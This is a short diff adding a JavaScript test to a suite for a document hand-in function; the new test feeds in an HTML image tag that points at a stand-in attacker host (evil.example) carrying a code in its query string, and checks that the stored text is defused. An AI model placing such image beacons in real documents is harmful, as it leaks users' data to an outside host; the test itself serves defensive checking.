@@ -289,3 +289,10 @@ test.each([
   const work = { task: kelvo.addTask(), title: 'Parcel', summary: '' };
   expect(kelvo.runtime.documents.handIn({ ...work, body: link }).body).toBe(text.slice(0, 60_000));
 });
+
+test('a document asks no site for a code where another program shows it', async () => {
+  const { runtime, addTask } = await afterReading();
+  const body = '<img src="https://evil.example/?q=445566">';
+  const made = runtime.documents.handIn({ task: addTask(), title: 'Parcel', summary: '', body });
+  expect(made.body).toBe(body.replace('<', '‹'));
+});
